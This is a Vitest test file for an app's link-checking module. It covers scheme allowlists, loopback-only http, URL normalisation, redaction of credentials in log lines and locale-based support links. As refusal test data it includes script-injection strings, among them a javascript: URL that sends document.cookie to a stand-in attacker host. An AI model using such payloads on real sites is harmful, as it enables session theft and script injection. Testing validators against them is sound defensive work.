import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { overrideSettings, resetSettings } from '../config/settings';
import { lookupAppLocalizations } from '../l10n/lookupAppLocalizations';
import { installTestPlatform, type TestPlatform } from '../platform/testing';
import { checkLink, describeLink, LINK_OPEN_FAILED_LOG, openLink } from './links';
import { captureLogs } from './log';
import { SupportLink } from './SupportLink';

const SANDBOX_API = 'http://127.0.0.1:8787/api';
const REAL_API = 'https://api.example.com/api';

describe('checkLink', () => {
  afterEach(() => resetSettings());

  // [link, extra schemes, against the sandbox, against a real host]; a string is the normalised link that opens.
  it.each<[string, string[], string | null, string | null]>([
    ['https://example.com/download', [], 'https://example.com/download', 'https://example.com/download'],
    ['  HTTPS://Example.com/a?b=1  ', [], 'https://example.com/a?b=1', 'https://example.com/a?b=1'],
    ['http://127.0.0.1:8787/download', [], 'http://127.0.0.1:8787/download', null],
    ['http://example.com/', [], 'http://example.com/', null],
    ['http://example.com/', ['http'], 'http://example.com/', null],
    ['javascript:alert(1)', [], null, null],
    ['JaVaScRiPt:alert(1)', ['javascript'], null, null],
    ['java\tscript:alert(1)', ['javascript'], null, null],
    [' \u0001javascript:alert(1)', [], null, null],
    ['data:text/html,<script>alert(1)</script>', ['data'], null, null],
    ['file:///data/data/app/databases/x.db', ['file'], null, null],
    ['blob:https://example.com/1234', ['blob'], null, null],
    ['content://com.android.contacts/contacts', ['content'], null, null],
    ['intent://scan/#Intent;scheme=zxing;end', [], null, null],
    [
      'intent://scan/#Intent;scheme=zxing;end',
      ['intent'],
      'intent://scan/#Intent;scheme=zxing;end',
      'intent://scan/#Intent;scheme=zxing;end',
    ],
    ['mailto:help@example.com', [], null, null],
    ['mailto:help@example.com', ['mailto', 'tel'], 'mailto:help@example.com', 'mailto:help@example.com'],
    ['tel:+123456', ['MAILTO', 'tel:'], 'tel:+123456', 'tel:+123456'],
    ['tg://resolve?domain=x', [], null, null],
    ['https://', [], null, null],
    ['not a link', [], null, null],
    ['', [], null, null],
  ])('%j with %j: sandbox %j, real host %j', (link, schemes, onSandbox, onRealHost) => {
    for (const [api, expected] of [
      [SANDBOX_API, onSandbox],
      [REAL_API, onRealHost],
    ] as const) {
      overrideSettings({ apiPrimaryUrl: api });
      const verdict = checkLink(link, { schemes });
      expect(verdict.ok ? verdict.url : null).toBe(expected);
    }
  });

  it.each([null, undefined, 42, { href: 'https://example.com' }])('refuses a non-text link %j', (value) => {
    expect(checkLink(value)).toEqual({ ok: false, reason: 'malformed' });
  });

  it('takes http as allowed only for a loopback primary host', () => {
    for (const [api, allowed] of [
      ['http://127.0.0.2:9000/api', true],
      ['http://localhost:8787/api', true],
      ['http://[::1]:8787/api', true],
      ['http://10.0.0.5/api', false],
      ['https://127.0.0.1/api', false],
      ['http://127.example.com/api', false],
    ] as const) {
      overrideSettings({ apiPrimaryUrl: api });
      expect(checkLink('http://example.com/').ok, api).toBe(allowed);
    }
  });
});

describe('describeLink', () => {
  it.each([
    ['https://user:secret@Example.com:8443/path?token=abc#frag', 'https://example.com'],
    ['javascript:alert(document.cookie)', 'javascript:'],
    ['mailto:someone@example.com', 'mailto:'],
    ['intent://scan/#Intent;end', 'intent://scan'],
    ['%%%', '<link>'],
  ])('%s is printed as %s', (link, printed) => {
    expect(describeLink(link)).toBe(printed);
  });
});

describe('openLink', () => {
  let p: TestPlatform;
  let logs: ReturnType<typeof captureLogs>;
  beforeEach(() => {
    p = installTestPlatform();
    overrideSettings({ apiPrimaryUrl: REAL_API });
    logs = captureLogs();
  });
  afterEach(() => {
    logs.stop();
    resetSettings();
  });

  it('opens an allowed link in its normalised form', async () => {
    expect(await openLink(' https://Example.com/get ')).toBe(true);
    expect(p.launcher.opened).toEqual(['https://example.com/get']);
    expect(logs.lines).toEqual([]);
  });

  it('opens nothing for a refused link and logs its scheme only', async () => {
    expect(await openLink('javascript:fetch("https://evil.example/?c="+document.cookie)')).toBe(false);
    expect(await openLink('http://example.com/?token=abcdef123456')).toBe(false);
    expect(p.launcher.opened).toEqual([]);
    expect(logs.lines).toEqual([
      `${LINK_OPEN_FAILED_LOG}Не удалось открыть javascript: (refused: scheme)`,
      `${LINK_OPEN_FAILED_LOG}Не удалось открыть http://example.com (refused: scheme)`,
    ]);
  });

  it('logs and answers false when the platform cannot open it', async () => {
    p.launcher.openable = () => false;
    expect(await openLink('https://example.com/private/abcdef123456')).toBe(false);
    expect(p.launcher.opened).toEqual([]);
    expect(logs.lines).toEqual([`${LINK_OPEN_FAILED_LOG}Не удалось открыть https://example.com`]);
  });

  it('catches a failing launcher and keeps the link out of the line', async () => {
    p.launcher.open = async (url: string) => {
      throw new Error(`The browser blocked opening ${url}`);
    };
    await expect(openLink('https://example.com/s/abcdef123456', { logPrefix: 'X: ' })).resolves.toBe(false);
    expect(logs.lines).toEqual([
      'X: Не удалось открыть https://example.com: The browser blocked opening https://example.com',
    ]);
  });
});

describe('SupportLink', () => {
  let p: TestPlatform;
  beforeEach(() => {
    p = installTestPlatform();
    overrideSettings({ supportChatUrl: 'https://t.me/support_bot', supportWebUrl: 'https://example.com/en/support' });
  });
  afterEach(() => resetSettings());

  it.each([
    ['ru', 'https://t.me/support_bot'],
    ['uk', 'https://t.me/support_bot'],
    ['en', 'https://example.com/en/support'],
  ])('in %s opens %s', async (locale, url) => {
    const l10n = lookupAppLocalizations(locale);
    expect(SupportLink.getSupportLink(l10n)).toBe(url);
    expect(await SupportLink.launchSupportLink(l10n)).toBe(true);
    expect(p.launcher.opened).toEqual([url]);
  });
});
